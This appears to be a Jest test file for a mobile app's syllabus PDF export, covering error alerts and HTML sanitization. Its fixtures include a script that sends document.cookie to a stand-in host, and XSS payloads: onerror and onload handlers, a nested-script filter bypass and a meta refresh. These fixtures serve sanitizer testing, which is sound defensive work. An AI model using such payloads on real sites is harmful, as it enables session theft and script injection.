/*
 * Follows a syllabus from the server reply through cleaning and printing to the share sheet, with
 * the print, share and alert calls replaced by mocks. The createPDF tests queue a reply or switch
 * the network off, run one download, then check which of the three mocks were reached. The tables
 * at the end call the cleaning steps directly on small HTML texts, one step at a time. Those steps
 * run in a fixed order inside printableSyllabus: script elements, then event attributes, then the
 * policy tag.
 */
import * as Print from 'expo-print';
import * as Sharing from 'expo-sharing';
import { Alert } from 'react-native';

import { fakeFetch, json, type FakeReply } from '@/test/fakeFetch';
import { fakeNetInfo } from '@/test/fakeNetInfo';

import { createPDF, printableSyllabus, removeEventAttributes, removeScripts, SYLLABUS_CSP } from './syllabus';

jest.mock('expo-print', () => ({ printToFileAsync: jest.fn() }));
jest.mock('expo-sharing', () => ({ isAvailableAsync: jest.fn(), shareAsync: jest.fn() }));

const print = Print.printToFileAsync as jest.Mock;
const available = Sharing.isAvailableAsync as jest.Mock;
const share = Sharing.shareAsync as jest.Mock;
let alert: jest.SpyInstance;

const DOC = '<html><body><h1>Data Structures</h1></body></html>';

// Each test starts from a working device: a file is printed, sharing is available and the sheet
// resolves. mockReset also drops results set by an earlier test, such as the empty uri, which
// would otherwise leak into the next one.
beforeEach(() => {
  print.mockReset().mockResolvedValue({ uri: 'file:///cache/syllabus.pdf' });
  available.mockReset().mockResolvedValue(true);
  share.mockReset().mockResolvedValue(undefined);
  alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
});

afterEach(() => alert.mockRestore());

const download = (language = 'en') =>
  createPDF({ token: 'tok', deviceId: 'dev', syllabusCode: 'SYL-0901231-F25', language });

// The document has no head, so one is created right after the html tag to carry the policy, and
// the script after the heading is gone by the time print is called. Arabic is asked for to show
// that the language reaches both the request and the dialog title.
test('a syllabus is printed to a file and shared as a PDF', async () => {
  fakeFetch.reply(json({ code: 1, data: DOC.replace('</h1>', '</h1><script>fetch("https://x.example/" + document.cookie)</script>') }));
  await download('ar');
  expect(fakeFetch.requests[0].endpoint).toBe('getCrs_syllabus');
  expect(fakeFetch.requests[0].body).toBe(
    '{"token":"tok","deviceId":"dev","syllabus_code":"SYL-0901231-F25","language":"ar"}',
  );
  expect(print).toHaveBeenCalledWith({
    html: `<html><head><meta http-equiv="Content-Security-Policy" content="${SYLLABUS_CSP}"></head><body><h1>Data Structures</h1></body></html>`,
    base64: false,
  });
  expect(share).toHaveBeenCalledWith('file:///cache/syllabus.pdf', {
    mimeType: 'application/pdf',
    dialogTitle: 'حفظ أو مشاركة الخطة الدراسية',
    UTI: 'com.adobe.pdf',
  });
  expect(alert).not.toHaveBeenCalled();
});

describe('refusals: an Error alert and nothing shared', () => {
  // Each row's setup is a function, so it runs inside its own test and not while the table is
  // built. Whitespace alone counts as no document, since the text is trimmed before the check.
  test.each<[string, () => void, string]>([
    ['a failure reply shows its message', () => fakeFetch.reply(json({ code: 0, error_message: 'Syllabus not published' })), 'Syllabus not published'],
    ['a success without a document', () => fakeFetch.reply(json({ code: 1, data: '   ' })), 'The syllabus is not available right now.'],
    ['a success whose document is not text', () => fakeFetch.reply(json({ code: 1, data: { html: DOC } })), 'The syllabus is not available right now.'],
    ['offline', () => (fakeNetInfo.isConnected = false), 'No internet connection. Please connect to the internet to download the syllabus.'],
    ['a transport error', () => fakeFetch.reply({ error: new TypeError('Network request failed') } as FakeReply), 'Network request failed'],
  ])('%s', async (_title, arrange, message) => {
    arrange();
    await download();
    expect(alert).toHaveBeenCalledTimes(1);
    // Only title and message are compared; further arguments of the alert are left open.
    expect(alert.mock.calls[0].slice(0, 2)).toEqual(['Error', message]);
    expect(print).not.toHaveBeenCalled();
    expect(share).not.toHaveBeenCalled();
  });

  // With a handler given, code 99 returns before the document check, so the reply's own message
  // never becomes an alert.
  test('an expired session goes to the session handler alone: no Error alert of its own', async () => {
    const onApiError = jest.fn();
    fakeFetch.reply(json({ code: 99, error_message: 'Session expired' }));
    await createPDF({ token: 'tok', deviceId: 'dev', syllabusCode: 'SYL-0901231-F25', language: 'en', onApiError });
    expect(onApiError).toHaveBeenCalledWith(expect.objectContaining({ code: 99 }), 'en');
    expect(alert).not.toHaveBeenCalled();
    expect(print).not.toHaveBeenCalled();
  });

  // An empty uri counts as a failed print, and the share sheet must not be opened with it.
  test('no file from the print step', async () => {
    fakeFetch.reply(json({ code: 1, data: DOC }));
    print.mockResolvedValue({ uri: '' });
    await download();
    expect(alert.mock.calls[0].slice(0, 2)).toEqual(['Error', 'PDF file generation failed']);
    expect(share).not.toHaveBeenCalled();
  });

  // The title is Arabic here because this case is a returned result with texts picked by language;
  // thrown errors go through the catch, whose title is the fixed "Error".
  test('no share sheet on the device', async () => {
    fakeFetch.reply(json({ code: 1, data: DOC }));
    available.mockResolvedValue(false);
    await download('ar');
    expect(alert.mock.calls[0].slice(0, 2)).toEqual(['خطأ', 'المشاركة غير متاحة على هذا الجهاز.']);
    expect(share).not.toHaveBeenCalled();
  });
});

// The third row needs the repeated pass: removing the inner element joins "<scr" and "ipt>" into a
// new script tag, which the next pass removes, leaving "kept". The fourth has no closing tag, so
// everything from the tag onward is cut.
test.each([
  ['<p>a</p><script>steal()</script><p>b</p>', '<p>a</p><p>b</p>'],
  ['<SCRIPT type="text/javascript">x()</SCRIPT >ok', 'ok'],
  ['<scr<script>x</script>ipt>alert(1)</script>kept', 'kept'],
  ['<p>start</p><script src="x.js">', '<p>start</p>'],
  ['<p>no scripts, a <b>description</b></p>', '<p>no scripts, a <b>description</b></p>'],
])('script elements are removed from %j', (html, cleaned) => {
  expect(removeScripts(html)).toBe(cleaned);
});

// The rows fix how tags are read: a ">" inside quotes does not end the tag, a slash can separate
// the tag name from an attribute, and only names that begin with "on" are dropped, so data-on and
// a title containing "onclick=x" stay. Comments and a "<" not followed by a letter are copied as
// they are, while a meta refresh loses its whole tag.
test.each([
  ['<img src="x" onerror="steal()">', '<img src="x">'],
  ['<body ONLOAD=steal() class=page>', '<body class=page>'],
  ['<img alt=">" onerror="steal()">', '<img alt=">">'],
  ["<svg/onload='steal()'>", '<svg>'],
  ['<div title="onclick=x" data-on="1">kept</div>', '<div title="onclick=x" data-on="1">kept</div>'],
  ['<br onmouseover=x />', '<br />'],
  ['<!-- <img onerror=x> --><p>a</p>', '<!-- <img onerror=x> --><p>a</p>'],
  ['<meta http-equiv="refresh" content="0;url=https://x.example"><p>a</p>', '<p>a</p>'],
  ['a < b and <p>c</p>', 'a < b and <p>c</p>'],
])('event handlers are removed from %j', (html, cleaned) => {
  expect(removeEventAttributes(html)).toBe(cleaned);
});

// META marks where the policy tag must appear. It stands before the rest of the head because a
// policy in a meta tag does not govern content that precedes it.
test.each([
  ['a head', '<html><head lang="en"><title>S</title></head><body>x</body></html>', '<html><head lang="en">META<title>S</title></head><body>x</body></html>'],
  ['no head', '<html dir="rtl"><body>x</body></html>', '<html dir="rtl"><head>META</head><body>x</body></html>'],
  ['a fragment after a doctype', '<!DOCTYPE html><p>x</p>', '<!DOCTYPE html>META<p>x</p>'],
  ['a bare fragment', '<p>x</p>', 'META<p>x</p>'],
])('the policy goes first in the head: %s', (_title, html, expected) => {
  const meta = `<meta http-equiv="Content-Security-Policy" content="${SYLLABUS_CSP}">`;
  expect(printableSyllabus(html)).toBe(expected.replace('META', meta));
});
